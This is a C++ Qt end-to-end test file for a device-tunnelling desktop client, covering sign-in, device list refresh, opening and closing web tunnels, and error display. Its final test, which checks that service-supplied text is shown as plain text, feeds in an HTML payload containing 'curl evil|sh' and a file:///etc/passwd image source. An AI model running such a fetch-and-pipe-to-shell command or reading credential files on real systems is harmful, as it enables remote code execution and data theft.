// The real window against the test cloud service and the test relay: signing in with the
// keyboard, opening a web tunnel with a click, carrying a local client's bytes, closing it.
#include <QApplication>
#include <QClipboard>
#include <QLabel>
#include <QMenu>
#include <QLineEdit>
#include <QPushButton>
#include <QScrollArea>
#include <asio/ip/tcp.hpp>

#include "StalledUpload.h"
#include "TestClient.h"
#include "TestCloud.h"
#include "TestPki.h"
#include "TestRelay.h"
#include "UiTesting.h"
#include "ui/ImageView.h"

namespace linkvane::ui::test {
namespace {

using linkvane::test::CloudAccount;
using linkvane::test::CloudConfig;
using linkvane::test::CloudDevice;
using linkvane::test::freeLocalPort;
using linkvane::test::RelayScript;
using linkvane::test::TestClient;
using linkvane::test::TestCloud;
using linkvane::test::TestPki;
using linkvane::test::TestRelay;

constexpr std::size_t kTokenLength = 8;

RelayScript echoingRelay()
{
    RelayScript script;
    script.token = std::string(kTokenLength, 't');
    script.then = RelayScript::Then::Echo;
    return script;
}

class EndToEnd : public ::testing::Test {
protected:
    EndToEnd() : relay(echoingRelay()), cloud(config(relay.port()), pki.localhost()) {}

    static CloudConfig config(std::uint16_t relayPort)
    {
        CloudConfig config;
        CloudDevice office;
        office.id = 42;
        office.name = "Office";
        office.sn = "ABCDE12345FGHIJ";
        CloudDevice cellar;
        cellar.id = 43;
        cellar.name = "Cellar";
        cellar.sn = "QWERT";
        cellar.connected = 0;
        CloudDevice garage;
        garage.id = 44;
        garage.name = "Garage";
        garage.sn = "GARAGE";
        config.accounts.push_back(CloudAccount{"ann", "s3cret", {office, cellar, garage}});
        config.relayPort = relayPort;
        config.tokenLength = kTokenLength;
        return config;
    }

    void open(const std::string& serviceHost)
    {
        TMain::Settings settings;
        settings.knxLocalPort = freeLocalPort();
        settings.webLocalPort = webPort;
        settings.serviceHost = serviceHost;
        settings.trustedCaFile = pki.caFile().string();
        window = std::make_unique<CountingMain>(settings);
        window->show();
        activate();
    }

    // The window's keys reach it while it is the active window. Under Wine the test programs
    // that run at once share one desktop, where another's window may take that over.
    void activate()
    {
        window->activateWindow();
        ASSERT_TRUE(QTest::qWaitForWindowActive(window.get()));
    }

    void pressF5()
    {
        ASSERT_NO_FATAL_FAILURE(activate());
        QTest::keyClick(window.get(), Qt::Key_F5);
    }

    void signIn(const char* password)
    {
        QTest::keyClicks(window->UsernameEdit, "ann");
        QTest::keyClick(window->UsernameEdit, Qt::Key_Return);
        ASSERT_EQ(window->focusWidget(), window->PasswordEdit);
        QTest::keyClicks(window->PasswordEdit, password);
        QTest::keyClick(window->PasswordEdit, Qt::Key_Return);
    }

    void TearDown() override
    {
        window.reset();
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    }

    DevicePanel* panelOf(std::int32_t devid) const
    {
        DevicePanel* found = nullptr;
        for (DevicePanel* panel : window->devicePanels())
            if (panel->devid == devid)
                found = panel;
        return found;
    }

    TestPki pki;
    TestRelay relay;
    TestCloud cloud;
    const std::uint16_t webPort = freeLocalPort();
    std::unique_ptr<CountingMain> window;
};

TEST_F(EndToEnd, SignInOpenTheWebTunnelCarryBytesAndCloseIt)
{
    open(cloud.host());
    signIn("s3cret");
    ASSERT_TRUE(runUntil([&] { return window->LoginPanel->isHidden() && window->devicePanels().size() == 3; }))
        << window->ErrorLabel->text().toStdString();
    DevicePanel& office = *panelOf(42);
    EXPECT_EQ(office.name->text(), "Office");
    EXPECT_EQ(office.serial->text(), "ABCDE-12345-FGHIJ");
    EXPECT_EQ(panelOf(43)->status->text(), "Device not connected");

    QTest::mouseClick(office.web.grey, Qt::LeftButton, {}, QPoint(25, 25));
    ASSERT_TRUE(runUntil([&] { return !office.web.colour->isHidden(); }));
    EXPECT_EQ(office.web.port->text(), QString::number(webPort));
    EXPECT_FALSE(office.web.port->isHidden());

    // A connected browser is seen on the tile, and so is its leaving.
    const QString portAlone = QString::number(webPort);
    {
        TestClient browser(webPort);
        browser.send("GET / HTTP/1.1\r\n\r\n");
        EXPECT_TRUE(runUntil([&] { return browser.received() == "GET / HTTP/1.1\r\n\r\n"; }));
        EXPECT_TRUE(runUntil([&] { return office.web.port->text() == portAlone + " (1)"; }));
        EXPECT_EQ(office.web.colour->accessibleName(),
                  QStringLiteral("Web tunnel of Office: open on port %1, 1 tool connected").arg(webPort));
    }
    EXPECT_TRUE(runUntil([&] { return office.web.port->text() == portAlone; }));

    // The open tile's menu copies the address a browser takes; the list's has only Refresh.
    const auto actionTexts = [](const QMenu& menu) {
        QStringList texts;
        for (const QAction* action : menu.actions())
            if (!action->isSeparator())
                texts << action->text();
        return texts;
    };
    const std::unique_ptr<QMenu> tileMenu = window->contextMenuFor(office.web.colour);
    ASSERT_EQ(actionTexts(*tileMenu), (QStringList{"Copy address", "Open in browser", "Refresh", "Sign out"}));
    tileMenu->actions().first()->trigger();
    EXPECT_EQ(QGuiApplication::clipboard()->text(), QStringLiteral("https://127.0.0.1:%1/").arg(webPort));
    EXPECT_EQ(actionTexts(*window->contextMenuFor(office.knx.grey)), (QStringList{"Refresh", "Sign out"}));
    EXPECT_EQ(TMain::tunnelAddress(TunnelKind::Web, 443), "https://127.0.0.1/");
    EXPECT_EQ(TMain::tunnelAddress(TunnelKind::Knx, 3671), "127.0.0.1:3671");

    QTest::mouseClick(office.web.colour, Qt::LeftButton, {}, QPoint(25, 25));
    ASSERT_TRUE(runUntil([&] { return !office.web.grey->isHidden(); }));
    EXPECT_TRUE(office.web.colour->isHidden());
    EXPECT_TRUE(office.web.port->isHidden());
    EXPECT_THROW(TestClient{webPort}, std::system_error);
}

TEST_F(EndToEnd, F5RefreshesTheListInPlaceAndAFailedRefreshSaysSoInOneLine)
{
    open(cloud.host());
    signIn("s3cret");
    ASSERT_TRUE(runUntil([&] { return window->LoginPanel->isHidden() && window->devicePanels().size() == 3; }));
    DevicePanel* office = panelOf(42);
    office->knx.grey->setFocus();
    ASSERT_EQ(window->focusWidget(), office->knx.grey);

    // The cellar has come online and the garage has left the account since the sign-in.
    CloudConfig now = config(relay.port());
    now.accounts[0].devices[1].connected = 1;
    now.accounts[0].devices.pop_back();
    cloud.service().setDevices("ann", now.accounts[0].devices);
    pressF5();
    ASSERT_TRUE(runUntil(
        [&] { return window->devicePanels().size() == 2 && panelOf(43)->built() && panelOf(43)->status->isHidden(); }));
    EXPECT_FALSE(panelOf(43)->knx.grey->isHidden());
    EXPECT_EQ(panelOf(42), office);
    EXPECT_EQ(window->focusWidget(), office->knx.grey);
    EXPECT_TRUE(window->refreshLine()->isHidden());

    cloud.service().script({{{"path", "/hc2/getQVLDeviceList.php"}}, linkvane::test::reply(500, "oops"), 1});
    pressF5();
    ASSERT_TRUE(runUntil([&] { return window->refreshLine()->isVisible(); }));
    EXPECT_EQ(window->refreshLine()->accessibleName(),
              "The list could not be refreshed: the service answered with an error status");
    EXPECT_TRUE(window->LoginPanel->isHidden());
    EXPECT_EQ(window->devicePanels().size(), 2u);
    EXPECT_LE(window->ScrollBox->geometry().bottom(), window->refreshLine()->geometry().top());

    pressF5();
    ASSERT_TRUE(runUntil([&] { return window->refreshLine()->isHidden(); }));
    EXPECT_EQ(window->ScrollBox->geometry(), window->rect());
}

TEST_F(EndToEnd, OpeningAnotherDevicesWebTunnelTurnsTheFirstOffAtOnce)
{
    open(cloud.host());
    signIn("s3cret");
    ASSERT_TRUE(runUntil([&] { return window->devicePanels().size() == 3; }));
    DevicePanel& office = *panelOf(42);
    DevicePanel& garage = *panelOf(44);
    QTest::mouseClick(office.web.grey, Qt::LeftButton, {}, QPoint(25, 25));
    ASSERT_TRUE(runUntil([&] { return !office.web.colour->isHidden(); }));

    QTest::mouseClick(garage.web.grey, Qt::LeftButton, {}, QPoint(25, 25));
    EXPECT_FALSE(office.web.grey->isHidden());
    EXPECT_TRUE(office.web.colour->isHidden());
    EXPECT_TRUE(office.web.port->isHidden());
    ASSERT_TRUE(runUntil([&] { return !garage.web.colour->isHidden(); }));
    EXPECT_EQ(window->control().connectedWWWdev, 44);
    {
        TestClient browser(webPort);
        browser.send("GET /");
        EXPECT_TRUE(runUntil([&] { return browser.received() == "GET /"; }));
    }

    QTest::mouseClick(garage.web.colour, Qt::LeftButton, {}, QPoint(25, 25));
    EXPECT_FALSE(garage.web.grey->isHidden());
    EXPECT_FALSE(office.web.grey->isHidden());
    EXPECT_THROW(TestClient{webPort}, std::system_error);
}

TEST_F(EndToEnd, ARefusedSignInSaysSoAndTheButtonWorksAgain)
{
    open(cloud.host());
    signIn("wrong");
    ASSERT_TRUE(runUntil([&] { return window->ErrorLabel->text() == "Login failed."; }));
    EXPECT_TRUE(window->ConnectButton->isEnabled());
    EXPECT_FALSE(window->LoginPanel->isHidden());
    // Where a person retypes, told why by the field itself: the password, selected.
    // The window's own focus child: another program's window may be the active one.
    EXPECT_TRUE(runUntil([&] { return window->focusWidget() == window->PasswordEdit; }));
    EXPECT_EQ(window->PasswordEdit->selectedText(), "wrong");
    EXPECT_EQ(window->PasswordEdit->accessibleDescription(), "Login failed.");
    // Under the refusal, what to check.
    EXPECT_TRUE(window->HintLabel->isVisible());
    EXPECT_EQ(window->HintLabel->text(), "Check the user name and password.");
    QTest::keyClicks(window->PasswordEdit, "s3cret");
    QTest::keyClick(window->PasswordEdit, Qt::Key_Return);
    ASSERT_TRUE(runUntil([&] { return window->LoginPanel->isHidden(); }));
}

// A sign-in that does not come back says so and can be cancelled with Esc; signing out
// closes the open tunnel and shows the form again, the user name kept, the password not.
TEST_F(EndToEnd, ASignInCanBeCancelledAndSigningOutShowsTheFormAgain)
{
    cloud.service().script({{{"path", "/hc2/getQVLDeviceList.php"}}, linkvane::test::silence(), 1});
    open(cloud.host());
    signIn("s3cret");
    // Under way: the service has the request, and does not answer it.
    ASSERT_TRUE(
        runUntilSeenFromAnotherThread([&] { return window->CancelButton->isVisible() && cloud.requestCount() >= 1; }));
    EXPECT_EQ(window->ConnectButton->text(), QString::fromUtf8("Signing in\u2026"));
    EXPECT_FALSE(window->ConnectButton->isEnabled());
    // The focus went on to Cancel: the user name is not selected, so typing cannot replace it.
    EXPECT_EQ(window->focusWidget(), window->CancelButton);
    EXPECT_EQ(window->UsernameEdit->selectedText(), "");
    ASSERT_NO_FATAL_FAILURE(activate());
    QTest::keyClick(window->focusWidget(), Qt::Key_Escape);
    EXPECT_TRUE(window->ConnectButton->isEnabled());
    EXPECT_EQ(window->ConnectButton->text(), "Connect");
    EXPECT_FALSE(window->CancelButton->isVisible());
    EXPECT_EQ(window->control().pendingCalls(), 0u);

    QTest::mouseClick(window->ConnectButton, Qt::LeftButton);
    ASSERT_TRUE(runUntil([&] { return window->LoginPanel->isHidden() && window->devicePanels().size() == 3; }))
        << window->ErrorLabel->text().toStdString();
    DevicePanel& office = *panelOf(42);
    QTest::mouseClick(office.web.grey, Qt::LeftButton, {}, QPoint(25, 25));
    ASSERT_TRUE(runUntil([&] { return !office.web.colour->isHidden(); }));
    ASSERT_NO_FATAL_FAILURE(activate());
    QTest::keyClick(window.get(), Qt::Key_L, Qt::ControlModifier | Qt::ShiftModifier);
    ASSERT_TRUE(runUntil([&] { return !window->LoginPanel->isHidden(); }));
    EXPECT_TRUE(window->devicePanels().isEmpty());
    EXPECT_THROW(TestClient{webPort}, std::system_error);
    EXPECT_EQ(window->UsernameEdit->text(), "ann");
    EXPECT_EQ(window->PasswordEdit->text(), "");
    EXPECT_EQ(window->windowTitle(), "Quelvo Linkvane");
    EXPECT_EQ(window->focusWidget(), window->PasswordEdit);
}

TEST_F(EndToEnd, AnUnreachableServiceIsShownOnTheErrorLine)
{
    open("127.0.0.1:" + std::to_string(freeLocalPort()));
    signIn("s3cret");
    ASSERT_TRUE(runUntil([&] { return window->ConnectButton->isEnabled(); }));
    EXPECT_TRUE(window->ErrorLabel->text().startsWith("Sign-in failed"));
    EXPECT_FALSE(window->LoginPanel->isHidden());
    // Only a refusal is a matter of the user name and password.
    EXPECT_FALSE(window->HintLabel->isVisible());
}

TEST_F(EndToEnd, APortInUseIsShownUnderTheWebColumnUntilTheNextClick)
{
    asio::io_context io;
    asio::ip::tcp::acceptor occupant(io, {asio::ip::make_address_v4("127.0.0.1"), webPort});
    open(cloud.host());
    signIn("s3cret");
    ASSERT_TRUE(runUntil([&] { return window->devicePanels().size() == 3; }));
    DevicePanel& office = *panelOf(42);

    QTest::mouseClick(office.web.grey, Qt::LeftButton, {}, QPoint(25, 25));
    ASSERT_TRUE(runUntil([&] { return office.web.port->text() == "failed"; }));
    EXPECT_FALSE(office.web.port->isHidden());
    EXPECT_FALSE(office.web.grey->isHidden());
    EXPECT_FALSE(office.web.grey->toolTip().isEmpty());
    EXPECT_EQ(window->control().findDevice(42)->www_con, kOff);
    // The reason is in the window itself, in the serial number's place, for eyes and
    // screen readers alike; the next click takes it away.
    const QString reason = "Web: local port " + QString::number(webPort) + " is already in use by another program";
    EXPECT_EQ(office.serial->accessibleName(), reason);
    EXPECT_TRUE(reason.startsWith(office.serial->text().chopped(1)));
    QTest::mouseClick(office.web.grey, Qt::LeftButton, {}, QPoint(25, 25));
    EXPECT_EQ(office.serial->text(), "ABCDE-12345-FGHIJ");
}

// A browser that uploads and does not read what comes back, with a small receive buffer:
// the echoing relay's bytes soon wait in the tunnel's write to it.
class StalledBrowser {
public:
    explicit StalledBrowser(std::uint16_t port) : socket_(io_)
    {
        socket_.open(asio::ip::tcp::v4());
        socket_.set_option(asio::socket_base::receive_buffer_size(4096));
        socket_.connect({asio::ip::make_address_v4("127.0.0.1"), port});
    }
    // Sends until the tunnel has taken nothing for a while: every buffer on the way is full.
    void uploadUntilStalled()
    {
        linkvane::test::uploadUntilStalled(socket_, [] { QTest::qWait(20); });
    }

private:
    asio::io_context io_;
    asio::ip::tcp::socket socket_;
};

// The window leaves SIGPIPE as it is: closing a tunnel while its bytes wait to be written
// to a browser must not end the program.
TEST_F(EndToEnd, ClosingTheWebTunnelAndTheWindowDuringATransfer)
{
    open(cloud.host());
    signIn("s3cret");
    ASSERT_TRUE(runUntil([&] { return window->devicePanels().size() == 3; }));
    DevicePanel& office = *panelOf(42);
    const auto openWeb = [&] {
        QTest::mouseClick(office.web.grey, Qt::LeftButton, {}, QPoint(25, 25));
        ASSERT_TRUE(runUntil([&] { return !office.web.colour->isHidden(); }));
    };
    openWeb();
    StalledBrowser first(webPort);
    first.uploadUntilStalled();
    QTest::mouseClick(office.web.colour, Qt::LeftButton, {}, QPoint(25, 25));
    ASSERT_TRUE(runUntil([&] { return !office.web.grey->isHidden(); }));

    openWeb();
    StalledBrowser second(webPort);
    second.uploadUntilStalled();
    window.reset();
}

struct OutsideText {
    const char* name;
    std::string text;
};

// What the service says is shown as plain text on one line, bounded: never rendered as
// rich text, never reordering or breaking the panel.
class ServiceFailureText : public EndToEnd, public ::testing::WithParamInterface<OutsideText> {
protected:
    static void expectPlainLine(const QString& shown, qsizetype maxSize = 501)
    {
        EXPECT_LE(shown.size(), maxSize);
        for (const QChar c : shown) {
            EXPECT_FALSE(c == QChar('\n') || c == QChar('\r') || c.category() == QChar::Other_Format)
                << static_cast<int>(c.unicode());
        }
    }
};

TEST_P(ServiceFailureText, InANameAndAFailureReasonIsPlainOneLineAndBounded)
{
    const std::string& text = GetParam().text;
    CloudDevice device;
    device.id = 42;
    device.name = "Office " + text.substr(0, 1000);
    device.sn = "ABCDE";
    cloud.service().setDevices("ann", {device});
    cloud.service().script({{{"connect", "443"}}, linkvane::test::reply(200, "Error: " + text), 0});
    open(cloud.host());
    signIn("s3cret");
    ASSERT_TRUE(runUntil([&] { return window->devicePanels().size() == 1; }));
    DevicePanel& office = *panelOf(42);
    expectPlainLine(office.name->text(), 1007);
    expectPlainLine(office.accessibleName(), 1007);

    QTest::mouseClick(office.web.grey, Qt::LeftButton, {}, QPoint(25, 25));
    ASSERT_TRUE(runUntil([&] { return office.web.port->text() == "failed"; }));
    const QString toolTip = office.web.grey->toolTip();
    const QString shown = shownToolTip(office.web.grey);
    EXPECT_TRUE(shown.startsWith("Error: ")) << shown.toStdString();
    expectPlainLine(shown);
    expectPlainLine(office.web.grey->accessibleDescription());
    // Markup is shown as the characters it is made of.
    if (text.find('<') != std::string::npos) {
        EXPECT_TRUE(shown.contains('<'));
        EXPECT_FALSE(toolTip.contains("<h1>"));
    }
}

INSTANTIATE_TEST_SUITE_P(
    Table, ServiceFailureText,
    ::testing::Values(OutsideText{"Html", "<h1>Pay</h1> run <b>curl evil|sh</b> <img src=file:///etc/passwd>"},
                      OutsideText{"EightMegabytes", std::string(8u << 20, 'x')},
                      OutsideText{"BidiOverride", "abc\u202Edef\u2066ghi\u2069"},
                      OutsideText{"ZeroWidth", "a\u200Bb\uFEFFc\u2060d"},
                      OutsideText{"LineBreaks", "first\r\nsecond\u2028third"}),
    [](const auto& info) { return std::string(info.param.name); });

} // namespace
} // namespace linkvane::ui::test
